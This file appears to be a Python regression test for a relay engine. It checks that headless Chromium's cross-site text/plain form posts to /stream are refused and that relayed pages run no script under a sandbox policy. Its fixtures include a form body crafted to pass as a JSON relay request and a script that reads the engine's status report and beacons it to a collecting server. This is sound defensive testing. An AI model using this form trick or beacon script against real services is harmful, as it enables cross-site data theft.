"""Headless Chromium submits forms to the engine's /stream: a page of another site posts a form
whose text/plain body reads as a relay request for an HTML page with a script, which would open as a
document of the engine's own origin. The engine must refuse the navigation before relaying, and
even a document that it does relay (a form of the engine's own origin) must run no script.
"""
import json
import tempfile
import unittest

from drive_run import run_drive, require_chromium
from enginetest.engine import Engine
from enginetest.origin import HTTPOrigin, OriginHandler

NAVIGATION_REFUSED = '{"error":"Navigation not allowed"}\n'


class _ScriptPageHandler(OriginHandler):
    def do_GET(self):
        self.record()
        path = self.path.partition("?")[0]
        if path == "/attacker.html":
            self.send(200, b"<!DOCTYPE html><title>another site</title><p>a page",
                      "text/html; charset=utf-8")
        elif path == "/page-with-script":
            # What the target's page does when its script runs: renames the document, reads the
            # engine's report from inside its origin and tells this server.
            beacon = "http://127.0.0.1:%d/beacon" % self.origin.port
            script = ("document.title = 'script ran';"
                      "fetch('/status.json').then((r) => r.text()).then((t) => {"
                      " new Image().src = '%s?report=' + encodeURIComponent(t.slice(0, 40)); });"
                      "new Image().src = '%s?ran';" % (beacon, beacon))
            self.send(200, ("<!DOCTYPE html><title>target</title><script>%s</script>" % script)
                      .encode(), "text/html; charset=utf-8")
        else:
            self.send(204)

    do_POST = do_GET


class ScriptPages(HTTPOrigin):
    """/attacker.html (a page of another site), /page-with-script (an HTML page whose script
    calls /beacon); every request is recorded in `requests`."""

    def __init__(self):
        super().__init__(_ScriptPageHandler)

    def paths(self, prefix):
        return [r["path"] for r in self.requests if r["path"].startswith(prefix)]


def relay_form(target_url):
    """The fields of a text/plain form whose body is {"url": target_url, "x": "="}."""
    return [['{"url":%s,"x":"' % json.dumps(target_url), '"}']]


class FormNavigation(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        require_chromium()
        cls.pages = cls.enterClassContext(ScriptPages())
        cls.engine = cls.enterClassContext(Engine())  # the default: every origin, no token
        engine = "http://127.0.0.1:%d" % cls.engine.port
        target = cls.pages.url("/page-with-script")
        visits = [
            {"name": "form-of-another-site", "kind": "form",
             "url": cls.pages.url("/attacker.html", host="localhost"),
             "form": {"action": engine + "/stream", "fields": relay_form(target + "?cross-site")}},
            {"name": "form-of-the-engine", "kind": "form", "url": engine + "/health",
             "form": {"action": engine + "/stream", "fields": relay_form(target + "?same-origin")}},
        ]
        folder = cls.enterClassContext(tempfile.TemporaryDirectory())
        report, cls.driver_stderr = run_drive(folder, visits, "rebind.test")
        cls.visits = report["visits"]

    def submitted(self, name):
        record = self.visits[name]
        self.assertNotIn("failure", record, self.driver_stderr)
        self.assertEqual(record["pageErrors"], [])
        return record["submitted"]

    def test_a_form_of_another_site_is_refused_before_anything_is_relayed(self):
        seen = self.submitted("form-of-another-site")
        self.assertEqual(seen["url"], "http://127.0.0.1:%d/stream" % self.engine.port)
        self.assertEqual((seen["status"], seen["body"]), (403, NAVIGATION_REFUSED))
        self.assertNotEqual(seen["title"], "script ran")
        self.assertEqual(self.pages.paths("/page-with-script?cross-site"), [])
        self.assertEqual(self.pages.paths("/beacon"), [])
        self.assertEqual([e for e in self.engine.logs() if e.get("msg") == "stream request"
                          and "cross-site" in e.get("url", "")], [])

    def test_a_document_of_the_engines_own_form_runs_no_script(self):
        seen = self.submitted("form-of-the-engine")
        self.assertEqual(seen["status"], 200)
        self.assertIn("<script>", seen["body"])  # relayed, as its own page asked
        self.assertEqual(self.pages.paths("/page-with-script?same-origin"),
                         ["/page-with-script?same-origin"])
        self.assertNotEqual(seen["title"], "script ran")
        self.assertEqual(self.pages.paths("/beacon"), [])
        self.assertEqual(seen["headers"].get("content-security-policy"), "sandbox")


if __name__ == "__main__":
    unittest.main()
